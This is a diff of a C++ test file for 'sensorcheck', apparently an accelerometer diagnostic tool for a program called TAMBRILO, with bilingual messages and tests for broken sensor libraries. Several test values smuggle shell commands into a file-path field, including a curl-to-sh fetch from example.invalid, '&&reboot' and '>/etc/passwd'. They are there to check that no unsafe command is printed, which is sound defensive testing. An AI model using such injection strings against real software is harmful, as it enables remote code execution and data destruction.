@@ -282,12 +282,12 @@ std::vector<BrokenLibrary> BrokenLibraries()
          {"Not one field changed over 10 samples, not even the raw values", "the library returns a fixed record"},
          {"10 個のサンプルを通して、どの項目も変わりませんでした", "ライブラリは固定の値を返していると考えられます"}},
         {"implausible zero-g", [] { QueueResting(512, 90, 0, 40); }, CHECK_ZERO_G,
-         {"The zero-g references (X 512..512, Y 90..90) lie outside 256..767", "Recalibrate the sensor",
-          "ok The readings change", "ok The temperature reads 40..40 C"},
-         {"ゼロ G 基準値 (X 512～512、Y 90～90) が、センサーが静止時に示す範囲の中央 256～767 から外れています",
-          "センサーを調整し直してください", "OK 読み取り値はサンプルごとに変わっています", "OK 温度は 40～40 °C で"}},
+         {"The zero-g references (X 512, Y 90) lie outside 256..767", "Recalibrate the sensor",
+          "ok The readings change", "ok The temperature reads 40 C"},
+         {"ゼロ G 基準値 (X 512、Y 90) が、センサーが静止時に示す範囲の中央 256～767 から外れています",
+          "センサーを調整し直してください", "OK 読み取り値はサンプルごとに変わっています", "OK 温度は 40 °C で"}},
         {"implausible temperature", [] { QueueResting(512, 512, 0, -30); }, CHECK_TEMPERATURE,
-         {"The temperature reads -30..-30 C, outside 5..85 C"}, {"温度が -30～-30 °C で、5～85 °C の範囲外です"}},
+         {"The temperature reads -30 C, outside 5..85 C"}, {"温度が -30 °C で、5～85 °C の範囲外です"}},
         {"calibrated y beyond the dead zone at rest", [] { QueueResting(500, 520, 6, 40); }, CHECK_OFF_CENTRE,
          {"The machine was at rest (averaged X and Y spread 0.50 and 0.50), yet calibrated y averaged +6.5, beyond "
           "the dead zone (|y| < 3): TAMBRILO's window would keep sliding right"},
@@ -430,7 +430,7 @@ TEST_F(SensorCheckTest, DescribesTheLibraryAfterItsFirstCall)
         {"the Linux bridge without an accelerometer", [] { InstallSensorLibrary(SENSOR_BRIDGE_LINUX); },
          CHECK_NO_SAMPLES,
          {"source: none found under ", "readings: 0", "last problem: no accelerometer under ",
-          "what to do No accelerometer driver has made a device here: as root, load the one for this machine"}},
+          "what to do No accelerometer driver has made a device here. Load the driver for this machine's chip"}},
     };
     FakeTree empty;
     ASSERT_TRUE(MakeFakeTree(&empty));
@@ -521,12 +521,12 @@ TEST_F(SensorCheckTest, JudgesABridgesSamplesByWhatItsSourceCanKnow)
          {ownLibrary, "stayed still"}},
         {"a source with a temperature that reads 0", "temperature: given|resolution: 1|at rest: noisy|", "0", "0",
          CHECK_TEMPERATURE,
-         {"PROBLEM The temperature reads 0..0 C", "what to do The bridge passes on its source's temperature"},
+         {"PROBLEM The temperature reads 0 C", "what to do The bridge passes on its source's temperature"},
          {ownLibrary, noTemperature}},
         {"lines it cannot read are unsaid", "temperature: maybe|resolution: 1e3|at rest: sometimes|", "1", "0",
-         CHECK_FROZEN, {"PROBLEM Not one field changed", "PROBLEM The temperature reads 0..0 C"}, {stayedStill}},
+         CHECK_FROZEN, {"PROBLEM Not one field changed", "PROBLEM The temperature reads 0 C"}, {stayedStill}},
         {"no lines: as the sensor's own library", "", "1", "0", CHECK_FROZEN,
-         {"PROBLEM Not one field changed", "PROBLEM The temperature reads 0..0 C"}, {stayedStill, noTemperature}},
+         {"PROBLEM Not one field changed", "PROBLEM The temperature reads 0 C"}, {stayedStill, noTemperature}},
     };
     InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
     for (const Case &c : cases) {
@@ -711,15 +711,15 @@ TEST_F(SensorCheckTest, RefusesALanguageWithoutATableInTheSystemLanguage)
         const char *English;
         const char *Japanese;
     } cases[] = {
-        {L"--lang xx", CHECK_BAD_ARGUMENTS, "sensorcheck: --lang takes ja|en, not \"xx\"",
-         "sensorcheck: --lang には ja|en のいずれかを指定してください (「xx」は使えません)"},
+        {L"--lang xx", CHECK_BAD_ARGUMENTS, "sensorcheck: --lang takes ja or en, not \"xx\"",
+         "sensorcheck: --lang には ja または en を指定してください (「xx」は使えません)"},
         {L"--lang", CHECK_BAD_ARGUMENTS, "sensorcheck: a value is missing after \"--lang\"",
          "sensorcheck: 「--lang」の後に値がありません"},
         {L"--lang en --lang xx", CHECK_BAD_ARGUMENTS, "not \"xx\"", "(「xx」は使えません)"},
         {L"--lang en --seconds 0", CHECK_BAD_ARGUMENTS, "--seconds takes a whole number from 1 to 3600, not \"0\"",
          NULL},
         {L"--lang ja --seconds 0", CHECK_BAD_ARGUMENTS, NULL,
-         "--seconds には 1 から 3600 までの整数を指定してください (「0」は使えません)"},
+         "--seconds には 1～3600 の整数を指定してください (「0」は使えません)"},
         {L"--lang ja --help", CHECK_WORKS, NULL,
          "使い方: sensorcheck [--seconds N] [--record FILE] [--overwrite] [--lang ja|en]"},
         {L"--help --lang EN", CHECK_WORKS, "Usage: sensorcheck [--seconds N] [--record FILE] [--overwrite] [--lang ja|en]",
@@ -758,7 +758,7 @@ TEST_F(SensorCheckTest, WritesUtf8ToAPipeInEitherLanguage)
 
 // The characters on the screen of a console that the real sensorcheck.exe
 // had to itself, read through the console's own interface once it ended.
-std::wstring ConsoleScreenOfACheck(const std::wstring &arguments)
+std::wstring ConsoleScreenOfACheck(const std::wstring &arguments, DWORD *exitCode = NULL)
 {
     std::wstring exe = BesideThisProgram(L"sensorcheck.exe");
     std::wstring commandLine = L"\"" + exe + L"\" " + arguments;
@@ -780,6 +780,8 @@ std::wstring ConsoleScreenOfACheck(const std::wstring &arguments)
             Sleep(10);
     }
     EXPECT_EQ(WAIT_OBJECT_0, WaitForSingleObject(pi.hProcess, 60000));
+    if (exitCode != NULL && !GetExitCodeProcess(pi.hProcess, exitCode))
+        *exitCode = 0xFFFFFFFF;
     CloseHandle(pi.hProcess);
     CloseHandle(pi.hThread);
     std::wstring screen;
@@ -812,6 +814,58 @@ std::string Utf8(const std::wstring &text)
                                      static_cast<int>(bytes.size()), NULL, NULL);
     bytes.resize(length > 0 ? static_cast<size_t>(length) : 0);
     return bytes;
+}
+
+// --tilt is guarded as the plain check and --describe are: the same fenced
+// description buffer, record guard, watchdog and crash report, so a broken
+// library ends each mode with the same finding and exit code wherever the
+// mode's calls reach the fault (--describe makes one call, --tilt, in a
+// console of its own, a few before its first Enter).
+TEST_F(SensorCheckTest, EachModeIsGuardedAlikeAgainstABrokenLibrary)
+{
+    const struct {
+        const char *Name;
+        const wchar_t *Library;
+        const char *Units;          // SENSOR_FIXTURE_OVERRUN_UNITS, or NULL
+        CheckExit Describe, Plain, Tilt;
+        const char *Finding;
+    } cases[] = {
+        {"a description 8 units too long", L"SensorFixture_DescribeOverrun.dll", "8", CHECK_CRASHES, CHECK_CRASHES,
+         CHECK_CRASHES, "It wrote past the end of the 2048 characters that it was given for its description."},
+        {"a description 64 units too long", L"SensorFixture_DescribeOverrun.dll", "64", CHECK_CRASHES,
+         CHECK_CRASHES, CHECK_CRASHES, "It wrote past the end of the 2048 characters"},
+        {"a description 4096 units too long", L"SensorFixture_DescribeOverrun.dll", "4096", CHECK_CRASHES,
+         CHECK_CRASHES, CHECK_CRASHES, "It wrote past the end of the 2048 characters"},
+        {"a record 4 bytes too long", L"SensorFixture_Overrun.dll", NULL, CHECK_WRITES_PAST_RECORD,
+         CHECK_WRITES_PAST_RECORD, CHECK_WRITES_PAST_RECORD, "the library wrote past the 20-byte record"},
+        {"the third call crashes", L"SensorFixture_Crashes.dll", NULL, CHECK_WORKS, CHECK_CRASHES, CHECK_CRASHES,
+         "The library crashed in its sample call"},
+        {"the third call never returns", L"SensorFixture_Hangs.dll", NULL, CHECK_WORKS, CHECK_HANGS, CHECK_HANGS,
+         "has not returned after 5 s"},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.Name);
+        InstallFileAsSensorLibrary(c.Library);
+        SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_UNITS", c.Units);
+        const struct {
+            const wchar_t *Arguments;
+            CheckExit Code;
+        } modes[] = {{L"--describe --lang en", c.Describe}, {L"--seconds 1 --lang en", c.Plain}};
+        for (const auto &mode : modes) {
+            SCOPED_TRACE(Narrow(mode.Arguments));
+            CheckRun run = RunSensorCheck(mode.Arguments, 30000);
+            EXPECT_EQ(static_cast<DWORD>(mode.Code), run.ExitCode) << run.Output;
+            if (mode.Code != CHECK_WORKS) {
+                EXPECT_NE(std::string::npos, run.Output.find(c.Finding)) << run.Output;
+            }
+        }
+        SCOPED_TRACE("--tilt");
+        DWORD code = 0;
+        std::string screen = Flattened(Utf8(ConsoleScreenOfACheck(L"--tilt --lang en", &code)));
+        EXPECT_EQ(static_cast<DWORD>(c.Tilt), code) << screen;
+        EXPECT_NE(std::string::npos, screen.find(Flattened(c.Finding))) << screen;
+    }
+    SetEnvironmentVariableA("SENSOR_FIXTURE_OVERRUN_UNITS", NULL);
 }
 
 // To a console the text goes whole, through WriteConsoleW, whatever the
@@ -939,7 +993,7 @@ TEST_F(SensorCheckTest, NamesTheCommandThatItIsRunAs)
          {"sensorcheck", "tools/", "stand-in", "TAMBRILO_SENSOR_REPLAY"}},
         {L"tambrilo --check", L"--bogus --lang en",
          {"tambrilo --check: unknown argument \"--bogus\"", "Usage: tambrilo --check"}, {"sensorcheck"}},
-        {L"tambrilo --check", L"--lang en --lang xx", {"tambrilo --check: --lang takes ja|en, not \"xx\""},
+        {L"tambrilo --check", L"--lang en --lang xx", {"tambrilo --check: --lang takes ja or en, not \"xx\""},
          {"sensorcheck"}},
         {L"tambrilo\x1b[2J --check", L"--help --lang en", {"Usage: sensorcheck [--seconds N]"}, {"[2J"}},
         {L"tambrilo \x202E--check", L"--help --lang en", {"Usage: sensorcheck [--seconds N]"}, {"tambrilo"}},
@@ -1901,9 +1955,12 @@ std::string WhatToDo(const CheckRun &run, bool japanese)
     std::string said;
     bool under = false;
     for (const std::wstring &line : OutputLines(run.Raw)) {
+        // Under the label: its text's lines, and a command that stands at the
+        // margin for it is wider than the line (no label's run of spaces in it).
+        bool command = !line.empty() && line[0] != L' ' && line.find(L"  ") == std::wstring::npos;
         if (line.compare(0, label.size(), label) == 0) {
             under = true;
-        } else if (!under || line.compare(0, 12, std::wstring(12, L' ')) != 0) {
+        } else if (!under || (line.compare(0, 1, L" ") != 0 && !command)) {
             under = false;
             continue;
         }
@@ -1982,36 +2039,41 @@ TEST_F(SensorCheckTest, SaysTheBridgesAdviceInTheUsersLanguage)
          {"at C:\\WINDOWS\\system32\\Sensor.DLL in place of the bridge"}},
         {"Wine", keyed(L"windows-under-wine; file=C:\\windows\\system32\\Sensor.DLL"),
          {"Wine には Windows センサー API がありません",
-          "SensorBridgeLinux.dll を C:\\windows\\system32\\Sensor.DLL にコピーします"},
+          "SensorBridgeLinux.dll を、このブリッジの代わりに C:\\windows\\system32\\Sensor.DLL にコピーしてください",
+          "[センサー ブリッジ] で [Linux の加速度センサー (Wine 上)] を選択すると"},
          {"This is Wine, which has no Windows Sensor API",
-          "SensorBridgeLinux.dll in TAMBRILO's install folder, copied to C:\\windows\\system32\\Sensor.DLL"}},
+          "Copy SensorBridgeLinux.dll from TAMBRILO's installation folder to C:\\windows\\system32\\Sensor.DLL",
+          "setup does that when Sensor bridge > Linux accelerometer (under Wine) is chosen"}},
         {"group policy", keyed(L"windows-policy"),
          {"管理者に依頼してください", "[Windows コンポーネント] > [場所とセンサー] > [センサーをオフにする]"},
          {"Ask the administrator", "Windows Components > Location and Sensors > Turn off sensors"}},
         {"privacy settings", keyed(L"windows-access-denied"),
          {"Windows のプライバシー設定で", "[設定] > [プライバシーとセキュリティ]"},
          {"Windows' privacy settings", "Settings > Privacy & security"}},
+        // The chips of a module the check knows, and a command for one it does not.
         {"modules to load", keyed(L"linux-load-module; modules=hdaps,lis3lv02d"),
-         {"root 権限で", "(modprobe hdaps または modprobe lis3lv02d)、TAMBRILO を起動し直してください"},
-         {"as root, load the one for this machine (modprobe hdaps or modprobe lis3lv02d), then start TAMBRILO"}},
+         {"(hdaps は hdaps チップ用) を次のいずれかのコマンドで読み込んでから", "sudo modprobe hdaps",
+          "sudo modprobe lis3lv02d"},
+         {"the driver for this machine's chip (hdaps for the hdaps chip) with one of these commands",
+          "sudo modprobe hdaps sudo modprobe lis3lv02d Where none makes a device"}},
         {"a file it may not read", keyed(L"linux-permission; file=/sys/devices/platform/hdaps/position"),
-         {"/sys/devices/platform/hdaps/position の読み取り権限がありません",
-          "(chmod a+r /sys/devices/platform/hdaps/position。次回の起動まで有効です。"},
-         {"This user may not read /sys/devices/platform/hdaps/position: as root, let every user read it (chmod a+r "
-          "/sys/devices/platform/hdaps/position, until the next boot"}},
+         {"/sys/devices/platform/hdaps/position の読み取り権限がありません", "PC を再起動すると元に戻ります",
+          "sudo chmod a+r /sys/devices/platform/hdaps/position"},
+         {"This user may not read /sys/devices/platform/hdaps/position. Let every user read it with this command",
+          "sudo chmod a+r /sys/devices/platform/hdaps/position"}},
         {"a slow device",
          keyed(L"linux-raise-rate; rate=1; to=12.5; file=/sys/bus/iio/devices/iio:device0/sampling_frequency"),
          {"サンプリング レートは 1 Hz で、低すぎます",
-          "echo 12.5 > /sys/bus/iio/devices/iio:device0/sampling_frequency を実行します"},
-         {"sampling rate is 1 Hz, too low", "echo 12.5 > /sys/bus/iio/devices/iio:device0/sampling_frequency"}},
+          "echo 12.5 | sudo tee /sys/bus/iio/devices/iio:device0/sampling_frequency"},
+         {"sampling rate is 1 Hz, too low", "echo 12.5 | sudo tee /sys/bus/iio/devices/iio:device0/sampling_frequency"}},
         {"a device that another program streams",
          keyed(L"linux-device-busy; file=/sys/bus/iio/devices/iio:device0/buffer/enable"),
          {"別のプログラムがこの加速度センサーのバッファーからデータを読み取っている",
           "(/sys/bus/iio/devices/iio:device0/buffer/enable が 1 です)", "[自動回転] をオフにします",
-          "systemctl stop iio-sensor-proxy を実行します"},
+          "sudo systemctl stop iio-sensor-proxy"},
          {"Another program streams this accelerometer through its buffer "
           "(/sys/bus/iio/devices/iio:device0/buffer/enable reads 1)",
-          "Auto Rotate off in the quick settings", "(as root: systemctl stop iio-sensor-proxy)"}},
+          "Auto Rotate off in the quick settings", "sudo systemctl stop iio-sensor-proxy"}},
     };
     for (const AdviceRow &row : known)
         ExpectAdvice(row, sentence);
@@ -2023,9 +2085,6 @@ TEST_F(SensorCheckTest, SaysTheBridgesAdviceInTheUsersLanguage)
         L"linux-load-module; modules=hdaps;modprobe evil",
         L"linux-load-module; modules=hdaps && reboot",
         L"linux-load-module; modules=,",
-        L"linux-raise-rate; rate=1; file=/sys/x",
-        L"linux-raise-rate; rate=1; to=$(reboot); file=/sys/x",
-        L"linux-permission; file=relative/path",
         L"Windows-Policy",
         L"windows-policy;",
     };
@@ -2036,6 +2095,46 @@ TEST_F(SensorCheckTest, SaysTheBridgesAdviceInTheUsersLanguage)
         CheckRun run = RunSensorCheck(L"--describe --lang ja");
         EXPECT_EQ(static_cast<DWORD>(CHECK_NO_SAMPLES), run.ExitCode) << run.Raw;
         EXPECT_NE(std::string::npos, Flattened(WhatToDo(run, true)).find(sentence)) << run.Raw;
+    }
+
+    // A value that a command cannot hold as it is: the fix in words, no command
+    // to run as root; a long path that it can hold, whole on a line of its own.
+    const std::wstring longPath = L"/sys/" + std::wstring(266, L'a');
+    const std::wstring longKey = L"linux-permission; file=" + longPath;
+    const struct {
+        const wchar_t *Key;
+        bool Command;
+    } values[] = {
+        {L"linux-permission; file=/sys/x$(curl${IFS}-s${IFS}http://example.invalid/x|sh)", false},
+        {L"linux-permission; file=/sys/x`id`", false},
+        {L"linux-permission; file=/sys/x&&reboot", false},
+        {L"linux-permission; file=/sys/x|sh", false},
+        {L"linux-permission; file=/sys/x>/etc/passwd", false},
+        {L"linux-permission; file=/sys/x\x00A0y", false},
+        {L"linux-permission; file=relative/path", false},
+        {L"linux-raise-rate; rate=1; file=/sys/x", false},
+        {L"linux-raise-rate; rate=1; to=$(reboot); file=/sys/x", false},
+        {L"linux-raise-rate; rate=1; to=12.5; file=/sys/x y", false},
+        {longKey.c_str(), true},
+    };
+    for (const auto &value : values) {
+        SCOPED_TRACE(Narrow(value.Key));
+        InstallFileAsSensorLibrary(L"SensorFixture_Described.dll");
+        SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", value.Key);
+        for (const wchar_t *language : {L"en", L"ja"}) {
+            CheckRun run = RunSensorCheck(std::wstring(L"--describe --lang ") + language);
+            std::string said = WhatToDo(run, language[0] == L'j');
+            bool command = said.find("sudo ") != std::string::npos;
+            EXPECT_EQ(value.Command, command) << run.Raw;
+            if (!value.Command) {
+                EXPECT_NE(std::string::npos,
+                          WithoutSpaces(said).find(language[0] == L'j' ? "コマンドは表示しません" : "givesnocommandforit"))
+                    << run.Raw;
+            } else {
+                EXPECT_NE(std::string::npos, run.Raw.find("\r\nsudo chmod a+r " + Narrow(longPath) + "\r\n"))
+                    << run.Raw;
+            }
+        }
     }
     SetEnvironmentVariableW(L"SENSOR_FIXTURE_ADVICE_KEY", NULL);
 }
@@ -2101,9 +2200,10 @@ TEST_F(SensorCheckTest, SaysOnceWhereTheLibraryGoesOnSixtyFourBitWindows)
         std::vector<std::string> EnglishNote, JapaneseNote;
     } cases[] = {
         {"no library anywhere", SENSOR_MISSING,
-         {"at exactly C:\\WINDOWS\\system32\\Sensor.DLL (on 64-bit Windows the file goes in SysWOW64)"},
-         {"必ず C:\\WINDOWS\\system32\\Sensor.DLL にインストールしてください (64 ビット版の Windows では、"
-          "ファイルは SysWOW64 に置かれます)"},
+         {"at exactly C:\\WINDOWS\\system32\\Sensor.DLL (on this 64-bit Windows, the file "
+          "C:\\windows\\SysWOW64\\Sensor.DLL): TAMBRILO looks for it nowhere else"},
+         {"必ず C:\\WINDOWS\\system32\\Sensor.DLL (この 64 ビット版 Windows では、ファイル "
+          "C:\\windows\\SysWOW64\\Sensor.DLL) にインストールしてください"},
          {"when a 32-bit program such as TAMBRILO opens C:\\WINDOWS\\system32\\Sensor.DLL, Windows opens the file "
           "of that name in C:\\windows\\SysWOW64 instead"},
          {"C:\\WINDOWS\\system32\\Sensor.DLL を開くと、実際には C:\\windows\\SysWOW64 内のファイルが開かれます"}},
@@ -2132,6 +2232,16 @@ TEST_F(SensorCheckTest, SaysOnceWhereTheLibraryGoesOnSixtyFourBitWindows)
             for (size_t at = run.Raw.find(label); at != std::string::npos; at = run.Raw.find(label, at + 1))
                 labels++;
             EXPECT_EQ(1u, labels) << "one way to put it right: " << run.Raw;
+            // Every path that the user is told names the file that it really is.
+            const std::string flat = Flattened(run.Raw), opened = "C:\\WINDOWS\\system32\\Sensor.DLL";
+            for (size_t at = flat.find(opened); at != std::string::npos; at = flat.find(opened, at + 1))
+                EXPECT_NE(std::string::npos, flat.substr(at, 160).find("SysWOW64")) << flat.substr(at, 160);
+            // And so does the result.
+            const std::wstring result = TempPath(L"result64.txt");
+            RunSensorCheck(L"--lang en --result \"" + result + L"\"");
+            std::string raw;
+            EXPECT_EQ("C:\\windows\\SysWOW64\\Sensor.DLL", ResultLines(result, &raw)["file"]) << raw;
+            DeleteFileW(result.c_str());
             ExpectLaidOut(OutputLines(run.Raw));
         }
     }
